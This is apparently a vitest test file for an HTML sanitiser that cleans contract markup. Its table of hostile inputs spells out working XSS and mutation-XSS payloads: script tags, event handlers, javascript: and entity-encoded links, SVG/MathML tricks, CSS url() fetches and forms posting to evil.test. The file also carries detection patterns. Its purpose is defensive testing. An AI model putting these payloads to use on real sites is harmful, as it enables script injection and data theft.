/*
 * Runs contract markup through sanitizedHtml and judges the result in two ways. Markup that could
 * run, fetch or navigate is parsed again and walked by faults(), searched as plain text, and
 * sanitised a second time to see that it stays the same. Ordinary contract markup is compared with
 * an exact expected string, so that text, tables and layout styles are not lost along with the
 * rest.
 */
import { describe, expect, it } from 'vitest';
import { sanitizedHtml } from './sanitizedHtml';

/**
 * An allow-list: an element in the output whose name is not here is a fault. If the sanitiser is
 * to keep a further tag, it has to be added here too.
 */
const TEXT_TAGS = new Set(
  'a abbr b blockquote br caption center cite code col colgroup dd del dfn div dl dt em font h1 h2 h3 h4 h5 h6 hr i ins kbd li mark ol p pre q s small span strike strong sub sup table tbody td tfoot th thead tr u ul'.split(' '),
);
/**
 * Anchored at the start, so an address needs one of these schemes of its own. /login,
 * //evil.test/x and #arriba all fail to match.
 */
const LINK = /^(?:https?:\/\/|mailto:|tel:)/i;

/** What is wrong with sanitised markup, read back by a fresh parser; empty when nothing is. */
function faults(html: string): string[] {
  const found: string[] = [];
  // A document made by DOMParser runs no scripts, so even bad output can be examined here. The
  // doctype selects standards mode, where for instance a table closes an open paragraph, and the
  // explicit body keeps leading elements out of the head, which the walk does not visit.
  const body = new DOMParser().parseFromString(`<!DOCTYPE html><body>${html}`, 'text/html').body;
  for (const element of Array.from(body.querySelectorAll('*'))) {
    const name = element.localName;
    // The name alone is not enough: an `a` inside an SVG also has the local name `a`, but another
    // namespace.
    if (element.namespaceURI !== 'http://www.w3.org/1999/xhtml' || !TEXT_TAGS.has(name)) found.push(`element ${name}`);
    for (const { name: attribute, value } of Array.from(element.attributes)) {
      // The first alternative matches any name beginning with "on", the second whole names only.
      // Besides attributes that fetch or submit, it lists id and name, because elements carrying
      // them can shadow properties of the document, as the clobbering row tries with `location`
      // and `cookie`.
      if (/^on|^(ping|src|srcset|srcdoc|action|formaction|background|poster|data|usemap|xlink:href|download|id|name)$/i.test(attribute)) {
        found.push(`${name}[${attribute}]`);
      }
      // Backslashes count as a fault because a CSS escape can spell a word the search would miss:
      // `u\72l(` in the CSS row means `url(`.
      if (attribute === 'style' && /url|image|\\|@import/i.test(value)) found.push(`${name}[style=${value}]`);
      // An href is accepted on an anchor only, and only with a scheme from LINK; on an area or any
      // other element it is a fault whatever its value.
      if (attribute === 'href' && (name !== 'a' || !LINK.test(value))) found.push(`${name}[href=${value}]`);
      // This applies without an href too: the last link of the frame targets row has only
      // `_parent`, which must not survive.
      if (attribute === 'target' && value !== '_blank') found.push(`${name}[target=${value}]`);
    }
    // Both values are compared exactly, so a different order of the words in rel is also reported.
    // An anchor without an href leads nowhere and needs neither.
    if (name === 'a' && element.hasAttribute('href') && (element.getAttribute('target') !== '_blank' || element.getAttribute('rel') !== 'noopener noreferrer')) {
      found.push('a link that opens inside the page');
    }
  }
  return found;
}

// One hostile contract per line, by family. Every one must come out with nothing that runs,
// fetches or moves the page, and stay the same when sanitised again (no markup that a second
// reading turns into something else).
const HOSTILE: [string, string][] = [
  ['script', '<p>Cláusula</p><script>parent.postMessage("x","*")</script><script src="http://evil.test/s.js"></script>'],
  ['handlers', '<p onclick="steal()">Texto</p><body onload="steal()"><div onmouseover="steal()">x</div></body><img src=x onerror=steal()>'],
  ['javascript: link', '<a href="javascript:alert(1)">a</a><a href=" JaVaScRiPt:alert(1)">b</a><a href="java\tscript:alert(1)">c</a>'],
  ['data: link', '<a href="data:text/html,<script>alert(1)</script>">a</a><a href="data:text/html;base64,PHNjcmlwdD4=">b</a>'],
  ['entity-encoded link', '<a href="&#106;avascript:alert(1)">a</a><a href="jav&#x09;ascript:alert(1)">b</a><a href="&#x6A;&#x61;vascript&colon;alert(1)">c</a>'],
  ['relative link', '<a href="/login">a</a><a href="//evil.test/x">b</a><a href="#arriba">c</a>'],
  ['SVG link', '<svg><a href="http://evil.test/svg"><rect width="300" height="300"/></a></svg><svg><a xlink:href="http://evil.test/xlink"><text>t</text></a></svg>'],
  ['SVG animation', '<svg><a><animate attributeName="href" values="http://evil.test/anim"/><text y="20">clic</text></a></svg><svg><set attributeName="href" to="javascript:alert(1)"/></svg>'],
  ['MathML', '<math href="http://evil.test/math"><mtext><a href="http://evil.test/mtext">m</a></mtext></math>'],
  ['area', '<map name="m"><area shape="default" href="http://evil.test/area"></map><img usemap="#m" src="http://evil.test/i.png">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=http://evil.test/meta"><p>t</p>'],
  ['base', '<base href="http://evil.test/"><base target="_top"><a href="ruta">r</a>'],
  ['forms', '<form action="http://evil.test/form"><input name="dni"><input type="password"><button>Enviar</button></form><button formaction="http://evil.test/fa">x</button><input type="image" src="http://evil.test/i">'],
  ['frames and srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe><iframe src="http://evil.test/f"></iframe><object data="http://evil.test/o"></object><embed src="http://evil.test/e"><frameset><frame src="http://evil.test/fr"></frameset>'],
  ['CSS url()', '<p style="background:url(http://evil.test/css)">a</p><p style="color:red; background-image: u\\72l(http://evil.test/esc)">b</p><p style="list-style-image:url(http://evil.test/li)">c</p><p style="--x:url(http://evil.test/var); background: var(--x)">d</p>'],
  ['style sheets', '<style>@import "http://evil.test/imp"; p{background:url(http://evil.test/x)}</style><link rel="stylesheet" href="http://evil.test/l.css"><link rel="prefetch" href="http://evil.test/p">'],
  ['pictures and media', '<img src="http://evil.test/img"><picture><source srcset="http://evil.test/s"></picture><video poster="http://evil.test/p" src="http://evil.test/v"></video><audio src="http://evil.test/a"></audio><table background="http://evil.test/t"><tr><td>x</td></tr></table>'],
  ['ping and download', '<a href="https://ondalia.example/ok" ping="http://evil.test/ping" download referrerpolicy="unsafe-url">ok</a>'],
  ['frame targets', '<a href="https://ondalia.example/a" target="_self">a</a><a href="https://ondalia.example/b" target="_top">b</a><a target="_parent">c</a>'],
  ['mutation: noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['mutation: MathML and style', '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(1)&gt;">'],
  ['mutation: SVG and style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['mutation: nested forms', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
  ['mutation: template and comment', '<template><img src=x onerror=alert(1)></template><!--><img src=x onerror=alert(2)>--><p>fin</p>'],
  ['clobbering', '<p id="location" name="cookie">x</p><a id="x" name="y" href="https://ondalia.example/">z</a>'],
];

describe('the HTML sanitiser', () => {
  it.each(HOSTILE)('%s: nothing that runs, fetches or moves the page is left, and a second reading changes nothing', (_family, markup) => {
    const clean = sanitizedHtml(markup);
    // Comparing with an empty list, rather than checking a length, makes a failure print the names
    // of the offending elements and attributes.
    expect(faults(clean)).toEqual([]);
    // Searches the raw string as well, which catches what faults() lets pass, such as the body of
    // a removed script left behind as visible text. A new row should use one of these words, or
    // this check proves nothing for it.
    expect(clean).not.toMatch(/evil\.test|javascript:|alert|steal/i);
    // The mutation rows matter most here: their markup nests elements so that a parser rearranges
    // them, and output that still changed on a second pass would not be settled.
    expect(sanitizedHtml(clean)).toBe(clean);
  });

  it('keeps the text markup of a contract and its layout styles; links open in a new tab of their own', () => {
    const markup =
      '<h2 style="color:#000; text-align: center">Cláusula 1</h2>' +
      '<p>Texto <b>firme</b>, <i>cursiva</i> y <a href="https://ondalia.example/terminos" target="_self">términos</a>.</p>' +
      '<p style="margin: 0 0 8px; position: fixed; top: 0">Sin posición</p>' +
      '<table border="1"><tbody><tr><td colspan="2">Renta</td></tr></tbody></table><ul><li>uno</li></ul><br><a>sin enlace</a>' +
      '<p>Escríbenos a <a href="mailto:contratos@ondalia.example">contratos</a> o llama al <a href="tel:080011880">0800</a>.</p>';
    // The string is compared character by character, so the way styles are written out counts.
    // #000 becomes rgb(0, 0, 0), and `margin: 0 0 8px` becomes four sides: top 0, right 0, bottom
    // 8px, and left 0 copied from the right. Position, top and the table's border are dropped
    // while colspan stays. The link's `_self` is replaced by `_blank` with a rel, and the anchor
    // without an href gets neither.
    expect(sanitizedHtml(markup)).toBe(
      '<h2 style="color: rgb(0, 0, 0); text-align: center">Cláusula 1</h2>' +
        '<p>Texto <b>firme</b>, <i>cursiva</i> y <a href="https://ondalia.example/terminos" target="_blank" rel="noopener noreferrer">términos</a>.</p>' +
        '<p style="margin-top: 0px; margin-right: 0px; margin-bottom: 8px; margin-left: 0px">Sin posición</p>' +
        '<table><tbody><tr><td colspan="2">Renta</td></tr></tbody></table><ul><li>uno</li></ul><br><a>sin enlace</a>' +
        '<p>Escríbenos a <a href="mailto:contratos@ondalia.example" target="_blank" rel="noopener noreferrer">contratos</a> o llama al <a href="tel:080011880" target="_blank" rel="noopener noreferrer">0800</a>.</p>',
    );
  });
});
